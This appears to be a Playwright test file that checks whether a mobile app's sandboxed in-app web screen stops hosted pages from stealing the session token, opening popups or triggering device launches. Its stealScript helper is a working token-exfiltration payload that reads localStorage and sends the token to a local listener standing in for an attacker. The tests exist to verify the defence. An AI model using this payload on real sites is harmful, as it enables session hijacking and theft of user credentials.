/*
 * Opens pages inside the app's web screen and checks what they can reach: the session token, new
 * windows and the device's launcher. Tests queue an answer on the fixture, open a menu entry, then
 * act through the iframe. Three observers tell the outcome: the local listener's request log, the
 * launches recorded on the app's window, and the browser context's list of tabs. Answers have to
 * be queued before the entry is tapped, because the screen asks for its page as it opens.
 */
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';

import {
  fixture,
  openMenuEntry,
  openSignedIn,
  setupAppSession,
  tapMenuEntry,
  waitForRoute,
} from './support/app';

const app = setupAppSession();

/** A server on another origin that records what reaches it: where a hostile page would post. */
let listener: http.Server;
let listenerUrl = '';
const received: string[] = [];

// Port 0 lets the system pick a free port, so the address exists only once listen has called back.
// Anything that embeds listenerUrl, such as stealScript, must therefore be built inside a test and
// not while the module loads.
beforeAll(async () => {
  listener = http.createServer((req, res) => {
    received.push(req.url ?? '');
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Access-Control-Allow-Origin': '*' });
    res.end('<!doctype html><title>Elsewhere</title><h1>Elsewhere</h1>');
  });
  await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
  listenerUrl = `http://localhost:${(listener.address() as AddressInfo).port}`;
});
afterAll(() => new Promise<void>((resolve) => listener.close(() => resolve())));
beforeEach(() => {
  received.length = 0;
});

/**
 * Gives the part of a queued answer that makes it a web page; callers spread it beside path and
 * times.
 */
const html = (body: string) => ({
  status: 200,
  rawBody: `<!doctype html><html><head><meta charset="utf-8"><title>Page</title></head><body>${body}</body></html>`,
  headers: { 'Content-Type': 'text/html; charset=utf-8' },
});

/** Script that takes the session token and sends it to the listener, three ways. */
const stealScript = () => `<script>
  var t = '';
  try { t = localStorage.getItem('KEY_TOKEN') || ''; } catch (e) { t = 'blocked'; }
  try { t = t || window.parent.localStorage.getItem('KEY_TOKEN') || ''; } catch (e) {}
  try { t = t || window.opener.localStorage.getItem('KEY_TOKEN') || ''; } catch (e) {}
  if (t && t !== 'blocked') {
    fetch('${listenerUrl}/steal?t=' + encodeURIComponent(t), { mode: 'no-cors' }).catch(function () {});
    new Image().src = '${listenerUrl}/steal-img?t=' + encodeURIComponent(t);
  }
</script>`;

/**
 * The recorded launches live in the app's own window, so this reads a copy from the outer page,
 * not from the frame.
 */
const launches = (page: Page) => page.evaluate<string[]>('window.__zolvetLaunches.slice()');

async function openPrivacy(page: Page) {
  await openSignedIn(page);
  await openMenuEntry(page, 'Privacy Policy');
  await waitForRoute(page, '/inappscreen');
}

/**
 * A frame locator is resolved anew at each use, so it still works after retry has put a new iframe
 * on the page.
 */
const frame = (page: Page) => page.frameLocator('iframe[title="web page"]');

test('"Help" from the menu opens the help page; an error answer shows the error view, and retry the page', async () => {
  const { page } = app;
  await openSignedIn(page);
  await openMenuEntry(page, 'Help');
  await waitForRoute(page, '/inappscreen');
  await frame(page).getByText('Zolvet Help').waitFor();
  await page.getByTestId('inapp-loading').waitFor({ state: 'detached' });

  await page.goBack();
  await waitForRoute(page, '/landing-page-screen');
  // Spent by the next load of the page, so the retry further down gets the fixture's ordinary help
  // page again.
  await fixture.next({ path: '/api/user/content', status: 500, body: { message: 'Server error' } });
  await tapMenuEntry(page, 'Help');
  await waitForRoute(page, '/inappscreen');
  await page.getByText('This page could not be loaded.').waitFor();
  expect(await page.locator('iframe').count()).toBe(0);
  await page.getByTestId('inapp-loading').waitFor({ state: 'detached' });

  await page.getByTestId('inapp-error-retry').click();
  await frame(page).getByText('Zolvet Help').waitFor();
  await page.getByTestId('inapp-loading').waitFor({ state: 'detached' });
});

test('a page of the app origin cannot take the token, by itself or through a new window', async () => {
  const { page, context } = app;
  await fixture.next({
    path: '/api/pages/privacy-policy',
    ...html(
      `<h1>Privacy</h1>${stealScript()}
       <a id="leak" href="/api/pages/leak" target="_blank">Read more</a>`,
    ),
  });
  await fixture.next({ path: '/api/pages/leak', times: 3, ...html(`<h1>Leak page</h1>${stealScript()}`) });
  await openPrivacy(page);
  await frame(page).getByText('Privacy', { exact: true }).waitFor();
  await page.getByTestId('inapp-loading').waitFor({ state: 'detached' });
  const sandbox = await page.locator('iframe').getAttribute('sandbox');
  expect(sandbox).not.toMatch(/allow-scripts/);
  expect(sandbox).not.toMatch(/allow-popups/);

  // a new window on the app's origin stays in the frame, where no script runs
  await frame(page).locator('#leak').click();
  await frame(page).getByText('Leak page').waitFor();
  // Something that must not happen cannot be awaited. The pause gives a stray request, tab or
  // launch time to show up before the three checks below.
  await page.waitForTimeout(800);
  expect(context.pages()).toHaveLength(1);
  expect(received).toEqual([]);
  expect(await launches(page)).toEqual([]);
});

test('a new window on another origin opens through the launcher, in a tab with no handle on the app', async () => {
  const { page, context } = app;
  await fixture.next({
    path: '/api/pages/privacy-policy',
    ...html(`<a id="away" href="${listenerUrl}/outside" target="_blank">Elsewhere</a>`),
  });
  await openPrivacy(page);
  await page.getByTestId('inapp-loading').waitFor({ state: 'detached' });
  // Starts waiting before the click, since a tab that opened first would be missed.
  const opened = context.waitForEvent('page');
  await frame(page).locator('#away').click();
  const tab = await opened;
  await tab.waitForLoadState();
  expect(tab.url()).toBe(`${listenerUrl}/outside`);
  expect(await tab.evaluate('window.opener')).toBeNull();
  expect(await launches(page)).toEqual([`${listenerUrl}/outside`]);
  expect(received).toContain('/outside');
  // The log cannot be empty here, as the tab itself asked for /outside. The prefix covers both
  // /steal and /steal-img.
  expect(received.filter((u) => u.startsWith('/steal'))).toEqual([]);
  await tab.close();
});

test('the privacy page hands nothing to the device until its telephone link is tapped, then once', async () => {
  const { page } = app;
  await openPrivacy(page);
  await frame(page).getByText('Zolvet Privacy Policy').waitFor();
  await page.getByTestId('inapp-loading').waitFor({ state: 'detached' });
  await page.waitForTimeout(500);
  expect(await launches(page)).toEqual([]);

  await frame(page).locator('#call-us').click();
  await page.waitForTimeout(500);
  // Comparing the whole array also proves the count: a second launch from the same tap would make
  // it two entries long.
  expect(await launches(page)).toEqual(['tel:+97317000000']);
  // the page stays where it was
  await frame(page).getByText('Zolvet Privacy Policy').waitFor();
});

test('an e-paper at about:blank is framed without the app origin, and its cover goes away', async () => {
  const { page } = app;
  await openSignedIn(page, { KEY_EDITION_URL: 'about:blank', KEY_EDITION_NAME: 'Bahrain' });
  await openMenuEntry(page, 'E-Paper');
  await waitForRoute(page, '/inappscreen');
  // A blank document has no text to wait for, so the end of the loading cover is the signal.
  await page.getByTestId('inapp-loading').waitFor({ state: 'detached' });
  expect(await page.locator('iframe').getAttribute('sandbox')).toBe('');
});
